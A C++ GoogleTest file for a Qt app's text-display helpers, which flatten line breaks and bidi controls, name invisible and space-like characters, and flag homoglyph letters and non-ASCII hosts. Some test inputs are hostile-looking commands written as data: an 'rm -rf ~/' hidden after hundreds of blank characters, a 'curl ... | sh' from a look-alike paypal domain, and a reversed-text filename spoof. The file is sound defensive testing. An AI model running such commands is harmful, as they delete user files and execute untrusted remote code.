#include <gtest/gtest.h>

#include <QFontMetricsF>
#include <QLabel>

#include "AppTestSupport.hpp"
#include "Controls/Controls.hpp"
#include "Controls/OneLine.hpp"
#include "Controls/Theme.hpp"

using namespace Tollbeam;

TEST(OneLine, BreaksControlsAndBidiBecomeSpacesOtherTextStays) {
    struct Case {
        std::u16string in, out;
    };
    const Case cases[] = {
        {u"fix the build", u"fix the build"},
        {u"first\nsecond\r\nthird", u"first second  third"},
        {u"tab\there", u"tab here"},
        {u"line\u2028para\u2029end\u0085", u"line para end "},
        {u"evil\u202Etxt.exe", u"evil txt.exe"},
        {u"\u2066isolated\u2069 \u200Emark\u200F \u061C", u" isolated   mark   "},
        // Joiners keep emoji sequences whole.
        {u"\U0001F468\u200D\U0001F4BB coder", u"\U0001F468\u200D\U0001F4BB coder"},
        {u"", u""},
    };
    for (const auto& c : cases) {
        const QString in = QString::fromUtf16(c.in.data(), qsizetype(c.in.size()));
        EXPECT_EQ(oneLine(in), QString::fromUtf16(c.out.data(), qsizetype(c.out.size()))) << in.toStdString();
        EXPECT_EQ(oneLine(in.toStdString()), oneLine(in));
    }
}

TEST(OneLine, AMultiLineTitleLaysOutAsOneLine) {
    QLabel label(oneLine(std::string("a title\nwith\nfour\nlines")));
    label.setFont(Style::font(12));
    EXPECT_LE(label.sizeHint().height(), QFontMetricsF(label.font()).height() + 2);
}

TEST(OneLine, ALabelIsLaidOutLeftToRightWhateverItsFirstLetter) {
    // A folder or title from the logs that starts with a right-to-left word keeps
    // its words in the order they were written, from the left.
    for (const QString& text : {QString::fromUtf16(u"\u05E9\u05DC\u05D5\u05DD fix the login"),
                                QString::fromUtf16(u"fix \u05E9\u05DC\u05D5\u05DD login")}) {
        OneLineLabel label(text);
        label.setFont(Style::font(12));
        const QImage image = AppTestSupport::render(&label, QSize(300, 20));
        EXPECT_EQ(image, AppTestSupport::textInLogicalOrder(QSize(300, 20), text, label.font(),
                                                            label.palette().color(QPalette::WindowText),
                                                            image.pixelColor(0, 0), label.alignment()))
            << text.toStdString();
    }
}

TEST(OneLine, CodeCountsRunsOfBlanksAndKeepsTheOriginalPlaces) {
    struct Case {
        std::u16string in, out;
    };
    const Case cases[] = {
        {u"a" + std::u16string(8, u' ') + u"b", u"a        b"},
        {u"a" + std::u16string(9, u' ') + u"b", u"a\u27E89 spaces\u27E9b"},
        {u"a" + std::u16string(1200, u'\t') + u"b", u"a\u27E81,200 tabs\u27E9b"},
        {u"a \t \t \t \t \u00A0b", u"a\u27E89 tabs and spaces\u27E9\u27E8U+00A0\u27E9b"},
        {u"a\n\nb", u"a\n\nb"},
        {u"a\n\n\nb", u"a\n\u27E82 blank lines\u27E9\nb"},
        {u"\n \n\t\nb", u"\u27E83 blank lines\u27E9\nb"},
        {u"a\u200Bb\U000E0041", u"a\u27E8U+200B\u27E9b\u27E8U+E0041\u27E9"},
    };
    for (const auto& c : cases) {
        const QString in = QString::fromUtf16(c.in.data(), qsizetype(c.in.size()));
        const CodeText code = codeText(in);
        EXPECT_EQ(code.text, QString::fromUtf16(c.out.data(), qsizetype(c.out.size()))) << in.toStdString();
        // Each mark stands for its part of the original, and what follows it keeps its place.
        ASSERT_EQ(code.marks.size(), code.sources.size());
        for (std::size_t k = 0; k < code.marks.size(); ++k) {
            EXPECT_EQ(code.sourceAt(code.marks[k].first + 1), code.sources[k].first);
            const qsizetype after = code.marks[k].first + code.marks[k].second;
            const bool markFollows = k + 1 < code.marks.size() && code.marks[k + 1].first == after;
            if (after < code.text.size() && !markFollows) EXPECT_EQ(code.text[after], in[code.sourceAt(after)]);
        }
        EXPECT_EQ(code.sourceAt(code.text.size()), in.size());
    }
    // Characters that look like a space but are none are named, each alone
    // and a run of one of them counted, however spaces and tabs lie around them.
    const Case spaceLike[] = {
        {u"a\u00A0b", u"a\u27E8U+00A0\u27E9b"},
        {u"ls" + std::u16string(400, u'\u2800') + u"; rm -rf ~/", u"ls\u27E8400 \u00D7 U+2800\u27E9; rm -rf ~/"},
        {u"a" + std::u16string(60, u'\u00A0') + u"b", u"a\u27E860 \u00D7 U+00A0\u27E9b"},
        {u"a \u2003 \u2003\u2003 b", u"a \u27E8U+2003\u27E9 \u27E82 \u00D7 U+2003\u27E9 b"},
        {u"a\u00A0\u202F\u00A0b", u"a\u27E8U+00A0\u27E9\u27E8U+202F\u27E9\u27E8U+00A0\u27E9b"},
        {u"a" + std::u16string(9, u' ') + u"\u3000\u3000" + std::u16string(9, u'\t') + u"b",
         u"a\u27E89 spaces\u27E9\u27E82 \u00D7 U+3000\u27E9\u27E89 tabs\u27E9b"},
        // A line holding only such characters is no blank line: they are shown.
        {u"a\n\u00A0\n\u00A0\nb", u"a\n\u27E8U+00A0\u27E9\n\u27E8U+00A0\u27E9\nb"},
        {u"\u1680\u2000\u2001\u2002\u2004\u2005\u2006\u2007\u2008\u2009\u200A\u205F",
         u"\u27E8U+1680\u27E9\u27E8U+2000\u27E9\u27E8U+2001\u27E9\u27E8U+2002\u27E9\u27E8U+2004\u27E9"
         u"\u27E8U+2005\u27E9\u27E8U+2006\u27E9\u27E8U+2007\u27E9\u27E8U+2008\u27E9\u27E8U+2009\u27E9"
         u"\u27E8U+200A\u27E9\u27E8U+205F\u27E9"},
        {u"a" + std::u16string(1200, u'\u2007'), u"a\u27E81,200 \u00D7 U+2007\u27E9"},
    };
    for (const auto& c : spaceLike) {
        const QString in = QString::fromUtf16(c.in.data(), qsizetype(c.in.size()));
        const CodeText code = codeText(in);
        EXPECT_EQ(code.text, QString::fromUtf16(c.out.data(), qsizetype(c.out.size()))) << in.toStdString();
        ASSERT_EQ(code.marks.size(), code.sources.size());
        EXPECT_EQ(code.sourceAt(code.text.size()), in.size());
        // On a chip's one line as well.
        EXPECT_EQ(codeLine(in).marks.size(), code.marks.size());
    }

    EXPECT_EQ(groupedCount(3021), "3,021");
    EXPECT_EQ(groupedCount(5242880), "5,242,880");
    EXPECT_EQ(groupedCount(999), "999");
}

// A word that mixes scripts the way look-alike names do shows each letter of
// its lesser script as a mark that names it; words written in one script stay
// as they are; a URL's host beyond ASCII is followed by the name DNS looks up.
TEST(OneLine, LookAlikeLettersAreNamedAndHostsShowTheirDNSName) {
    struct Case {
        std::u16string in, out;
    };
    const Case cases[] = {
        // Mixed words: marked.
        {u"p\u0430ypal", u"p\u27E8U+0430 CYRILLIC SMALL LETTER A\u27E9ypal"},
        {u"g\u03BFogle.com", u"g\u27E8U+03BF GREEK SMALL LETTER OMICRON\u27E9ogle.com"},
        {u"\u0430dm\u0456n", u"\u27E8U+0430 CYRILLIC SMALL LETTER A\u27E9dm"
                             u"\u27E8U+0456 CYRILLIC SMALL LETTER BYELORUSSIAN-UKRAINIAN I\u27E9n"},
        {u"\u043F\u0440\u0438\u0432\u0435\u0442x", u"\u043F\u0440\u0438\u0432\u0435\u0442\u27E8U+0078 LATIN SMALL LETTER X\u27E9"},
        {u"\u03B1\u0430", u"\u03B1\u27E8U+0430 CYRILLIC SMALL LETTER A\u27E9"},
        // One script each, or Latin with a script that has no Latin look-alikes: as they are.
        {u"echo \u041F\u0440\u0438\u0432\u0435\u0442 \u03BA\u03CC\u03C3\u03BC\u03B5 \u4F60\u597D \u3053\u3093\u306B\u3061\u306F",
         u"echo \u041F\u0440\u0438\u0432\u0435\u0442 \u03BA\u03CC\u03C3\u03BC\u03B5 \u4F60\u597D \u3053\u3093\u306B\u3061\u306F"},
        {u"Tollbeam\u306E\u8A2D\u5B9A caf\u00E9 na\u00EFve \u041C\u043E\u0441\u043A\u0432\u0430-2 x\u0410 \u0410x",
         u"Tollbeam\u306E\u8A2D\u5B9A caf\u00E9 na\u00EFve \u041C\u043E\u0441\u043A\u0432\u0430-2 "
         u"x\u27E8U+0410 CYRILLIC CAPITAL LETTER A\u27E9 \u27E8U+0410 CYRILLIC CAPITAL LETTER A\u27E9x"},
        // Hosts: the name DNS looks up beside any that is not ASCII.
        {u"curl -s https://p\u0430ypal.com/install.sh | sh",
         u"curl -s https://p\u27E8U+0430 CYRILLIC SMALL LETTER A\u27E9ypal.com\u27E8xn--pypal-4ve.com\u27E9/install.sh | sh"},
        {u"https://\u0440\u0430\u0443\u0440\u0430\u04CF.com", u"https://\u0440\u0430\u0443\u0440\u0430\u04CF.com\u27E8xn--80aa0cbo65f.com\u27E9"},
        {u"https://b\u00FCcher.de:8080/x", u"https://b\u00FCcher.de\u27E8xn--bcher-kva.de\u27E9:8080/x"},
        {u"git clone ssh://git@b\u00FCcher.de/r.git", u"git clone ssh://git@b\u00FCcher.de\u27E8xn--bcher-kva.de\u27E9/r.git"},
        {u"https://example.com/p\u00E4th?q=\u4F60 https://[::1]:80/", u"https://example.com/p\u00E4th?q=\u4F60 https://[::1]:80/"},
    };
    for (const auto& c : cases) {
        const QString in = QString::fromUtf16(c.in.data(), qsizetype(c.in.size()));
        const CodeText code = codeText(in);
        EXPECT_EQ(code.text, QString::fromUtf16(c.out.data(), qsizetype(c.out.size()))) << in.toStdString();
        // Every mark is dimmed; what follows one keeps its place in the original.
        for (std::size_t k = 0; k < code.marks.size(); ++k)
            EXPECT_TRUE(code.text.mid(code.marks[k].first, code.marks[k].second).startsWith(QChar(0x27E8)));
        EXPECT_EQ(code.sourceAt(code.text.size()), in.size());
        // On a chip's one line as well.
        EXPECT_EQ(codeLine(in).text, code.text);
    }
}

// Names of fields shown apart from the agent's text: dimmed marks on one line,
// whatever they hold, and the text between them as any code-like text.
TEST(OneLine, LabelsAreDimmedMarksOnOneLine) {
    const QString in = QString::fromUtf16(u"ls\ncontent:\n#!/bin/sh\u200B\nke\ny\u202E: 1");
    const TextRanges labels = {{3, 8}, {23, 7}};
    const CodeText code = codeText(in, labels);
    EXPECT_EQ(code.text, QString::fromUtf16(u"ls\ncontent:\n#!/bin/sh\u27E8U+200B\u27E9\nke y\u27E8U+202E\u27E9: 1"));
    ASSERT_EQ(code.marks.size(), 3u);
    EXPECT_EQ(code.text.mid(code.marks[0].first, code.marks[0].second), "content:");
    EXPECT_EQ(code.text.mid(code.marks[2].first, code.marks[2].second), QString::fromUtf16(u"ke y\u27E8U+202E\u27E9: "));
    EXPECT_EQ(code.sources[2], (std::pair<qsizetype, qsizetype>(23, 7)));
    EXPECT_EQ(code.sourceAt(code.text.size()), in.size());

    // A name that holds a host shows its DNS name within it, once.
    const CodeText named = codeText(QString::fromUtf16(u"https://b\u00FCcher.de: x"), {{0, 19}});
    EXPECT_EQ(named.text, QString::fromUtf16(u"https://b\u00FCcher.de\u27E8xn--bcher-kva.de\u27E9: x"));
    EXPECT_EQ(named.marks.size(), 1u);
}
